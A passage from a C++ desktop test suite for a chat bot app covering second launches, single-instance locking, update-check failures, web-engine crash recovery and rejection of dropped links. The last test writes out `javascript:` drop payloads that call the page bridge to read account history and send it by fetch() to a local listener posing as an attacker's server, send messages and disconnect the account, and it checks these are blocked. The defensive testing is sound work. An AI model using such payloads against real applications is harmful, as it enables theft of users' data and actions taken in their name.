    EXPECT_EQ(program_.standard_error(), "");
}

// What a desktop launcher sends to a running program is a launch without arguments: nothing to
// hand over, and nothing on standard error.
TEST_F(DesktopSession, ALaunchersActivateCallIsTakenQuietly) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    EXPECT_TRUE(call_application("Activate", g_variant_new("(a{sv})", nullptr)));
    EXPECT_TRUE(program_.running());
    EXPECT_EQ(display_.program_windows().size(), 2U);
    quit_through_tray();
    EXPECT_EQ(program_.standard_error(), "");
}

// On a desktop where no notification area takes the icon, starting the program again from its
// menu entry (a launch without arguments, or a launcher's Activate call) is the way back to the
// hidden main window; once the icon is shown it is the icon's, and such a launch changes nothing.
TEST(SecondLaunch, APlainLaunchShowsTheHiddenMainWindowOnlyWhileNoNotificationAreaShowsTheIcon) {
    XDisplay display;
    ASSERT_NE(display.get(), nullptr) << "no X display: run under scripts/with-desktop.sh";
    tavra::simulator::ServiceSimulator simulator;
    ASSERT_NO_FATAL_FAILURE(serve_programs_from(simulator));
    Tray without_tray(Tray::Watcher::Later);
    Program program;
    ASSERT_NO_FATAL_FAILURE(program.start(kProgram));
    ASSERT_TRUE(eventually([&] { return both_windows_shown(display); })) << program.standard_error();
    const ::Window main = display.program_windows().at("main").id;
    const auto main_viewable = [&] {
        const auto window = display.program_window(main);
        return window && window->viewable;
    };

    const std::function<void()> launches[] = {
        [] {
            Program second;
            ASSERT_NO_FATAL_FAILURE(second.start(kProgram));
            EXPECT_EQ(second.exit_status(), 0);
        },
        [] { EXPECT_TRUE(call_application("Activate", g_variant_new("(a{sv})", nullptr))); },
    };
    for (const auto& launch : launches) {
        display.request_close(main);
        ASSERT_TRUE(eventually([&] { return !main_viewable(); }));
        ASSERT_NO_FATAL_FAILURE(launch());
        EXPECT_TRUE(eventually([&] { return main_viewable() && has_focus(display.get(), main); }))
            << "the main window stayed hidden";
    }

    // With a notification area: the icon is the way back, and the window stays hidden.
    without_tray.start_watcher();
    ASSERT_TRUE(eventually([&] { return without_tray.find_program(); }));
    display.request_close(main);
    ASSERT_TRUE(eventually([&] { return !main_viewable(); }));
    for (const auto& launch : launches) ASSERT_NO_FATAL_FAILURE(launch());
    // The launcher's call is answered after the program has handled it.
    EXPECT_FALSE(main_viewable());
    ASSERT_TRUE(without_tray.choose("Sair do Tavra Bot"));
    EXPECT_EQ(program.exit_status(), 0);
    EXPECT_EQ(program.standard_error(), "");
}

// A launch that reaches no session bus, or runs beside a process that reaches none, cannot find the
// other through the bus; the lock file still keeps to one process, and the later launch ends.
TEST_F(DesktopSession, OneProcessRunsAlsoBetweenLaunchesWithAndWithoutTheSessionBus) {
    const std::vector<std::string> on_bus;
    const std::vector<std::string> without_bus{"DBUS_SESSION_BUS_ADDRESS"};
    for (const bool first_on_bus : {true, false}) {
        SCOPED_TRACE(first_on_bus ? "first on the bus" : "first without a bus");
        {
            Program first;
            ASSERT_NO_FATAL_FAILURE(first.start(kProgram, {}, first_on_bus ? on_bus : without_bus));
            ASSERT_TRUE(eventually([&] { return both_windows_shown(display_); })) << first.standard_error();

            Program second;
            ASSERT_NO_FATAL_FAILURE(second.start(kProgram, {}, first_on_bus ? without_bus : on_bus));
            EXPECT_EQ(second.exit_status(), 0);
            EXPECT_EQ(second.standard_error(), "");
            EXPECT_TRUE(first.running());
            EXPECT_EQ(display_.program_windows().size(), 2U);
        }  // without a bus there is no tray to quit through: the first process is killed
        ASSERT_TRUE(eventually([&] { return display_.program_windows().empty(); }));
    }
}

// --- the start-up update check ---

struct FailedUpdateCheck {
    const char* name;
    tavra::test::ScriptedAnswer answer;
    std::string_view warning;
};

void PrintTo(const FailedUpdateCheck& failure, std::ostream* out) { *out << failure.name; }

class UpdateCheck : public DesktopSession, public testing::WithParamInterface<FailedUpdateCheck> {};

// The release service here is the simulator: when it fails the check a few seconds after the page
// starts, the program's warning reaches standard error as the test reads it, and the program runs on.
TEST_P(UpdateCheck, AFailureOfTheReleaseServiceIsReportedOnStandardError) {
    simulator_.answer_next(tavra::simulator::kReleasePath, GetParam().answer);
    ASSERT_NO_FATAL_FAILURE(start_program());
    EXPECT_TRUE(eventually([&] { return !simulator_.requests(tavra::simulator::kReleasePath).empty(); }));
    EXPECT_TRUE(eventually([&] { return program_.standard_error().find(GetParam().warning) != std::string::npos; }))
        << program_.standard_error();
    EXPECT_TRUE(program_.running());
    quit_through_tray();
}

tavra::test::ScriptedAnswer server_error() {
    tavra::test::ScriptedAnswer answer;
    answer.status = 500;
    return answer;
}

tavra::test::ScriptedAnswer no_answer() {
    tavra::test::ScriptedAnswer answer;
    answer.drop_connection = true;
    return answer;
}

INSTANTIATE_TEST_SUITE_P(
    Failures, UpdateCheck,
    testing::Values(FailedUpdateCheck{"ServerError", server_error(),
                                      "update endpoint did not respond with a successful status code"},
                    FailedUpdateCheck{"NoAnswer", no_answer(), "update endpoint gave no readable answer"}),
    [](const testing::TestParamInfo<FailedUpdateCheck>& tested) { return std::string(tested.param.name); });

// --- the web engine's process ---

std::vector<pid_t> page_processes(const Program& program) {
    std::vector<pid_t> helpers = program.engine_helpers();
    std::erase_if(helpers, [](pid_t helper) { return process_name(helper) != "WebKitWebProces"; });
    return helpers;
}

bool both_pages_loaded() {
    const auto pages = program_pages();
    return pages.contains(kMainTitle) && !pages.at(kMainTitle).landmarks.empty() && pages.contains(kAvatarTitle) &&
           !pages.at(kAvatarTitle).landmarks.empty();
}

std::size_t count_of(std::string_view text, std::string_view part) {
    std::size_t count = 0;
    for (auto at = text.find(part); at != std::string_view::npos; at = text.find(part, at + part.size())) ++count;
    return count;
}

// The pages of both windows live in one engine process: when it ends, both are loaded again in a new
// one, as at start; when it keeps ending, the program stops trying and runs on.
TEST_F(DesktopSession, PagesComeBackWhenTheirEngineProcessEndsButNotForever) {
    ASSERT_NO_FATAL_FAILURE(start_program());
    ASSERT_TRUE(eventually(both_pages_loaded));
    constexpr std::string_view kLoadedAgain = "web engine process crashed; the pages are loaded again";
    for (std::size_t restart = 1; restart <= 3; ++restart) {
        SCOPED_TRACE("restart " + std::to_string(restart));
        std::vector<pid_t> engine;
        ASSERT_TRUE(eventually([&] { return (engine = page_processes(program_)).size() == 1; }));
        ASSERT_EQ(kill(engine.front(), SIGKILL), 0);
        ASSERT_TRUE(eventually([&] {
            const std::vector<pid_t> now = page_processes(program_);
            return now.size() == 1 && now.front() != engine.front() && both_pages_loaded();
        })) << program_.standard_error();
        EXPECT_EQ(count_of(program_.standard_error(), kLoadedAgain), restart);
    }
    const std::vector<pid_t> engine = page_processes(program_);
    ASSERT_EQ(engine.size(), 1U);
    ASSERT_EQ(kill(engine.front(), SIGKILL), 0);
    EXPECT_TRUE(eventually([&] { return count_of(program_.standard_error(), "the pages stay blank") == 1; }));
    EXPECT_TRUE(page_processes(program_).empty());
    EXPECT_EQ(count_of(program_.standard_error(), "web engine process"), 4U) << program_.standard_error();
    EXPECT_TRUE(program_.running());
    quit_through_tray();
}

// --- drops from other programs ---

// A local HTTP listener, as an attacker's collecting server: it only counts who connects.
class Listener {
public:
    Listener() : socket_(::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0)) {
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t size = sizeof address;
        if (bind(socket_, reinterpret_cast<sockaddr*>(&address), size) == 0 && listen(socket_, 8) == 0 &&
            getsockname(socket_, reinterpret_cast<sockaddr*>(&address), &size) == 0) {
            port_ = ntohs(address.sin_port);
        }
    }
    ~Listener() { close(socket_); }
    Listener(const Listener&) = delete;
    Listener& operator=(const Listener&) = delete;

    [[nodiscard]] int port() const { return port_; }

    int connections() {
        for (int client = 0; (client = accept(socket_, nullptr, nullptr)) >= 0;) {
            close(client);
            ++connections_;
        }
        return connections_;
    }

private:
    int socket_;
    int port_ = 0;
    int connections_ = 0;
};

// The program's records in the session's keyring, as the Secret Service lists them.
std::optional<std::size_t> stored_credentials() {
    const auto bus = vault::adopt_object(g_bus_get_sync(G_BUS_TYPE_SESSION, nullptr, nullptr));
    if (!bus) return std::nullopt;
    GVariantBuilder attributes;
    g_variant_builder_init(&attributes, G_VARIANT_TYPE("a{ss}"));
    g_variant_builder_add(&attributes, "{ss}", "xdg:schema", "com.quorvane.vorn.desktop.Credential");
    const Variant reply(g_dbus_connection_call_sync(
        bus.get(), "org.freedesktop.secrets", "/org/freedesktop/secrets", "org.freedesktop.Secret.Service",
        "SearchItems", g_variant_new("(a{ss})", &attributes), G_VARIANT_TYPE("(aoao)"), G_DBUS_CALL_FLAGS_NONE,
        static_cast<int>(std::chrono::milliseconds(kCallPatience).count()), nullptr, nullptr));
    if (!reply) return std::nullopt;
    const Variant unlocked(g_variant_get_child_value(reply.get(), 0));
    const Variant locked(g_variant_get_child_value(reply.get(), 1));
    return g_variant_n_children(unlocked.get()) + g_variant_n_children(locked.get());
}

// A link dragged from another program onto the windows is no instruction of the user's: dropped
// anywhere on either window, a `javascript:` address neither reads the account's history out to a
// server, nor sends a message in the user's name, nor disconnects the account.
TEST_F(DesktopSession, DroppedScriptLinksReachNeitherTheBridgeNorTheNetwork) {
    std::string link;
    ASSERT_NO_FATAL_FAILURE(begin_login(link));
    Program with_link;
    ASSERT_NO_FATAL_FAILURE(with_link.start(kProgram, {link}));
    EXPECT_EQ(with_link.exit_status(), 0);
    std::optional<std::size_t> credentials;
    ASSERT_TRUE(eventually([&] {
        credentials = stored_credentials();
        return credentials && *credentials > 0 && !simulator_.requests(tavra::simulator::kCompletePath).empty();
    }));
    ASSERT_TRUE(eventually(both_pages_loaded));

    Listener listener;
    ASSERT_NE(listener.port(), 0);
    const std::string collect = "http://127.0.0.1:" + std::to_string(listener.port()) + "/";
    const std::vector<std::string> drops{
        "javascript:void(Promise.resolve(__tavraShell.invoke('read_quorvane_history',{})).catch(String)"
        ".then(function(h){fetch('" +
            collect + "?h='+encodeURIComponent(JSON.stringify(h)))}))",
        "javascript:void(__tavraShell.invoke('send_quorvane_message',{content:'sent%20by%20a%20drop'}))",
        "javascript:void(__tavraShell.invoke('forget_quorvane_connection',{}))",
    };
    XdndSource source(display_.get());
    for (const char* label : {"main", "avatar"}) {
        for (const std::string& uri : drops) {
            SCOPED_TRACE(std::string(label) + ": " + uri);
            const XWindow window = display_.program_windows().at(label);
            // Inside the page, away from the border and from the composer at the main page's foot.
            const DropAnswer answer = source.drop(window.id, window.x + window.width / 2, window.y + window.height / 3,
                                                  uri + "\r\n", kPatience);
            // The window took part in the exchange: had it let the page have the drop, it would
            // have run.
            EXPECT_TRUE(answer.status);
            EXPECT_TRUE(answer.finished);
            EXPECT_FALSE(answer.accepted);
        }
    }

    // Nothing is to come: a while for what a drop might have set going to show, as for the other
    // things that must not happen.
    std::this_thread::sleep_for(2s);
    EXPECT_EQ(listener.connections(), 0);
    EXPECT_TRUE(simulator_.requests(tavra::simulator::kChatPath).empty());
    EXPECT_EQ(stored_credentials(), credentials);
    quit_through_tray();
}

}  // namespace
